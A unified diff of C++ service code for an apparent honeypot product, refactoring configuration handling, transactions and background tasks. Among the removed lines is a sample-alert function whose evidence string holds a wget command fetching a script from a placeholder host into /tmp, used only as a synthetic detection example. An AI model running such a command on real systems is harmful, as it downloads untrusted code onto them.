@@ -5,28 +5,20 @@
 #include <openssl/pem.h>
 
 #include <chrono>
-#include <cstdlib>
 
 #include "base/file.h"
 #include "base/ip.h"
 #include "base/random.h"
 #include "core/config/helpers.h"
 #include "core/config/packages.h"
+#include "core/config/validate.h"
 #include "core/modules/bundled.h"
 #include "core/network/network.h"
 #include "core/store/alerting.h"
 
 namespace core {
-namespace {
 
 using namespace std::chrono_literals;
-
-bool UpdateChecksDisabled() {
-  const char* v = std::getenv("VELLASTONE_DISABLE_UPDATE_CHECKS");
-  return v != nullptr && std::string_view(v) == "1";
-}
-
-}  // namespace
 
 base::Result<std::string> LoadOrCreateSSHKey(const std::string& data_dir) {
   const std::string path = base::JoinPath(data_dir, "ssh-key");
@@ -48,28 +40,25 @@ base::Result<std::string> LoadOrCreateSSHKey(const std::string& data_dir) {
 base::Status AddDesktopNotification(Store& store) {
   bool done = false;
   if (store.Get("desktop-default-v1", done) && done) return {};
-  std::lock_guard lock(store.Mu());
-  // Read before the transaction: a transaction holds the one connection.
   core::Config cfg = store.Config();
-  auto tx = store.DB().Begin();
-  if (!tx) return std::unexpected(tx.error());
   bool has_desktop = false;
   for (const auto& n : cfg.notifications) has_desktop |= n.kind == "desktop";
-  if (!has_desktop) {
-    Notification desktop;
-    desktop.id = "local-desktop";
-    for (const auto& n : cfg.notifications) {
-      if (n.id == desktop.id) desktop.id = "desktop-" + ID();
+  return store.Transact([&](Transaction& tx) -> base::Status {
+    if (!has_desktop) {
+      Notification desktop;
+      desktop.id = "local-desktop";
+      for (const auto& n : cfg.notifications) {
+        if (n.id == desktop.id) desktop.id = "desktop-" + ID();
+      }
+      desktop.kind = "desktop";
+      desktop.name = "This computer";
+      desktop.enabled = true;
+      cfg.notifications.insert(cfg.notifications.begin(), desktop);
+      cfg.revision += 1;
+      VS_TRY(SetSetting(tx, "config", cfg));
     }
-    desktop.kind = "desktop";
-    desktop.name = "This computer";
-    desktop.enabled = true;
-    cfg.notifications.insert(cfg.notifications.begin(), desktop);
-    cfg.revision += 1;
-    VS_TRY(SetSetting(*tx, "config", cfg));
-  }
-  VS_TRY(SetSetting(*tx, "desktop-default-v1", true));
-  return tx->Commit();
+    return SetSetting(tx, "desktop-default-v1", true);
+  });
 }
 
 std::string InventoryNetwork(const core::Config& cfg) {
@@ -105,7 +94,8 @@ base::Result<std::unique_ptr<Service>> Service::NewServiceWithEngineWorker(Store
 base::Status Service::Start() {
   instance_id_ = ID();
   log_ = diagnostics::New(store_.Dir(), "service");
-  config_ = store_.Config();
+  core::Config stored = store_.Config();
+  config_.store(std::make_shared<const core::Config>(stored));
   started_ = Now();
 
   auto identities = LoadDecoyIdentities(store_.Dir());
@@ -118,55 +108,51 @@ base::Status Service::Start() {
   if (!host) return std::unexpected(host.error());
   host_ = std::move(*host);
 
-  const std::string stored = base::json::Encode(config_);
-  VS_TRY(PreserveBundledPins(config_, store_.Dir()));
-  if (base::json::Encode(config_) != stored) {
-    config_.revision += 1;
-    VS_TRY(store_.Set("config", config_));
+  const std::string before = base::json::Encode(stored);
+  VS_TRY(PreserveBundledPins(stored, store_.Dir()));
+  if (base::json::Encode(stored) != before) {
+    stored.revision += 1;
+    VS_TRY(store_.Set("config", stored));
+    config_.store(std::make_shared<const core::Config>(stored));
   }
   VS_TRY(InstallBundledEngines(store_.Dir()));
   desktop_ = desktop::New(store_.Dir());
-  sender_ = std::make_unique<NotificationSender>(store_, [this] { return Config(); }, desktop_.get(),
+  sender_ = std::make_unique<NotificationSender>(store_, [this] { return *Config(); }, desktop_.get(),
                                                  [this](std::string topic) { Broadcast(topic); }, log_);
   StoreSettings settings(store_);
-  VS_TRY(RememberOverrides(settings, config_));
+  VS_TRY(RememberOverrides(settings, stored));
 
   {
     std::lock_guard lock(change_);
-    Reconcile(Config());
+    Reconcile(std::move(stored));
   }
-
-  // The ten tasks, in their order. A task whose package is not part of this build is listed
-  // without a thread.
-  const std::stop_token stop = ctx_.get_token();
-  tasks_.push_back({"discovery scheduler", {}});
-  tasks_.push_back({"event collector", std::jthread([this] { Collect(); })});
-  tasks_.push_back({"sharing sender", {}});
-  tasks_.push_back({"external-scan loop", {}});
-  tasks_.push_back({"notification sender", std::jthread([this, stop] { sender_->Run(stop); })});
-  tasks_.push_back({"maintenance", std::jthread([this, stop] { Maintenance(stop); })});
-  tasks_.push_back({"network watcher", std::jthread([this, stop] { WatchNetwork(stop); })});
-  tasks_.push_back({"local discovery", {}});
-  tasks_.push_back({"module updater", {}});
-  tasks_.push_back({"application update checker", {}});
-  (void)UpdateChecksDisabled;
-
+  StartTasks();
   log_.Record("service.ready");
   return {};
 }
 
-core::Config Service::Config() {
-  std::shared_lock lock(mu_);
-  core::Config copy;
-  // A copy through JSON shares nothing with the live record.
-  (void)base::json::Decode(base::json::Encode(config_), copy);
-  return copy;
+void Service::StartTasks() {
+  const std::stop_token stop = ctx_.get_token();
+  tasks_.push_back({"event collector", std::jthread([this] { Collect(); })});
+  tasks_.push_back({"notification sender", std::jthread([this, stop] { sender_->Run(stop); })});
+  tasks_.push_back({"maintenance", std::jthread([this, stop] { Maintenance(stop); })});
+  tasks_.push_back({"network watcher", std::jthread([this, stop] { WatchNetwork(stop); })});
+}
+
+std::vector<std::string> Service::Tasks() const {
+  std::vector<std::string> names;
+  for (const Task& t : tasks_) {
+    if (t.thread.joinable()) names.push_back(t.name);
+  }
+  return names;
 }
 
 core::Config Service::SnapshotConfig() {
-  core::Config c = Config();
+  core::Config c;
   {
+    // Under the lock, so that the statuses belong to the configuration they are shown with.
     std::shared_lock lock(mu_);
+    c = *Config();
     for (Module& m : c.modules) {
       auto st = status_.find(m.id);
       m.status = st == status_.end() ? "disabled" : st->second;
@@ -176,98 +162,26 @@ core::Config Service::SnapshotConfig() {
   }
   for (Notification& n : c.notifications) {
     for (std::string* secret : {&n.url, &n.token, &n.userKey, &n.password}) {
-      if (!secret->empty()) *secret = "********";
+      if (!secret->empty()) *secret = std::string(kSecretMask);
     }
   }
   return c;
 }
 
-void Service::Emit(Event event) {
-  std::shared_lock emit_lock(emit_mu_);
-  if (closing_) return;
-  if (event.at.IsZero()) event.at = Now();
-  bool retain = false;
-  {
-    std::shared_lock lock(mu_);
-    const Module* decoy = nullptr;
-    for (const Module& m : config_.modules) {
-      if (m.id == event.moduleId) {
-        decoy = &m;
-        break;
-      }
-    }
-    static const Module kNone{};
-    const Module& m = decoy ? *decoy : kNone;
-    if (m.secretCapture == "redact" || m.secretCapture == "retain") {
-      retain = m.secretCapture == "retain";
-    } else {
-      retain = config_.secretCapture == "retain";
-    }
-    event = ClassifyEvent(std::move(event), m);
-  }
-  event = store_.PrepareSecrets(retain, std::move(event));
-  if (!events_.TryPush(std::move(event))) dropped_.fetch_add(1);
+std::optional<Account> Service::StoredAccount() {
+  Account a;
+  if (!store_.Get("account", a)) return std::nullopt;
+  return a;
 }
 
-void Service::Collect() {
-  while (auto next = events_.Pop()) {
-    Event event = std::move(*next);
-    const core::Config cfg = Config();
-    const std::string current = InventoryNetwork(cfg);
-    if (event.networkId.empty()) event.networkId = current;
-    // Passive discovery's knowledge of the source device joins here once discovery runs; until
-    // then an event keeps the MAC and name its session had.
-    if (event.networkId == current && !event.synthetic && !event.sourceMac.empty()) {
-      store_.ObserveDevice(event.sourceIp, event.sourceMac, event.deviceName, LookupMacVendor(event.sourceMac));
-    }
-    auto recorded = store_.Record(std::move(event), cfg.alertThreshold);
-    if (!recorded) {
-      dropped_.fetch_add(1);
-      continue;
-    }
-    Broadcast("event");
-    if (recorded->notify) QueueNotifications(store_, cfg, recorded->incident);
-  }
-}
-
-void Service::Broadcast(const std::string& topic) {
-  std::lock_guard lock(sub_mu_);
-  for (const auto& ch : subscribers_) (void)ch->try_send(boost::system::error_code(), topic);
-}
-
-std::shared_ptr<TopicChannel> Service::Subscribe(boost::asio::any_io_executor ex) {
-  auto ch = std::make_shared<TopicChannel>(ex, 8);
-  std::lock_guard lock(sub_mu_);
-  subscribers_.insert(ch);
-  return ch;
-}
-
-void Service::Unsubscribe(const std::shared_ptr<TopicChannel>& ch) {
-  std::lock_guard lock(sub_mu_);
-  subscribers_.erase(ch);
-}
-
-void Service::TestIncident() {
-  struct Sample {
-    const char *kind, *summary, *evidence, *severity;
-  } samples[] = {
-      {"authentication", "Sample: an unknown device tried to sign in to the camera", "username=admin password=[redacted]",
-       "medium"},
-      {"command", "Sample: the device attempted a download in a simulated shell",
-       "wget http://downloads.example.invalid/update.sh -O /tmp/update.sh - recorded only, never downloaded", "high"},
-  };
-  for (const Sample& s : samples) {
-    Event e;
-    e.kind = s.kind;
-    e.summary = s.summary;
-    e.evidence = s.evidence;
-    e.severity = s.severity;
-    e.sourceIp = "192.0.2.24";
-    e.moduleId = "reolink";
-    e.synthetic = true;
-    e.sessionId = "sample";
-    Emit(std::move(e));
-  }
+base::Result<bool> Service::ReplaceAccount(const std::optional<Account>& seen, const Account& next) {
+  std::lock_guard change(change_);
+  const std::optional<Account> now = StoredAccount();
+  const bool same = now.has_value() == seen.has_value() &&
+                    (!now || (now->revision == seen->revision && now->hash == seen->hash));
+  if (!same) return false;
+  VS_TRY(store_.Set("account", next));
+  return true;
 }
 
 void Service::Maintenance(std::stop_token stop) {
@@ -275,13 +189,15 @@ void Service::Maintenance(std::stop_token stop) {
   CoverageMonitor coverage;
   while (base::SleepFor(stop, 30s)) {
     coverage.Check(host_.get(), log_, Now());
+    std::shared_ptr<const core::Config> c;
     {
       std::lock_guard lock(change_);
-      Reconcile(Config());
+      c = Config();
+      Reconcile(*c);
     }
     if (host_->ReleaseIdle()) malloc_trim(0);
     if (last_prune.IsZero() || Now().Sub(last_prune) > std::chrono::hours(1)) {
-      store_.Prune(Config());
+      store_.Prune(*c);
       last_prune = Now();
     }
   }
@@ -291,11 +207,11 @@ void Service::WatchNetwork(std::stop_token stop) {
   std::string last;
   while (base::SleepFor(stop, 5s)) {
     std::lock_guard lock(change_);
-    const core::Config c = Config();
-    const NetworkGuard guard = AssessNetwork(Networks(), c);
+    const auto c = Config();
+    const NetworkGuard guard = AssessNetwork(Networks(), *c);
     const std::string now = base::json::Encode(guard);
     if (now == last) continue;
-    Reconcile(c);
+    Reconcile(*c);
     log_.Record(guard.allowed ? "network.allowed" : "network.paused");
     Broadcast("network");
     last = now;
@@ -317,7 +233,8 @@ void Service::Close() {
     std::lock_guard change(change_);
     {
       std::unique_lock lock(mu_);
-      for (auto& [key, instance] : instances_) instance->Stop();
+      for (auto& [id, instance] : plain_) instance->Stop();
+      for (auto& [key, instance] : shared_) instance->Stop();
     }
     {
       // Sessions end as their connections close; none may outlive the engine host.
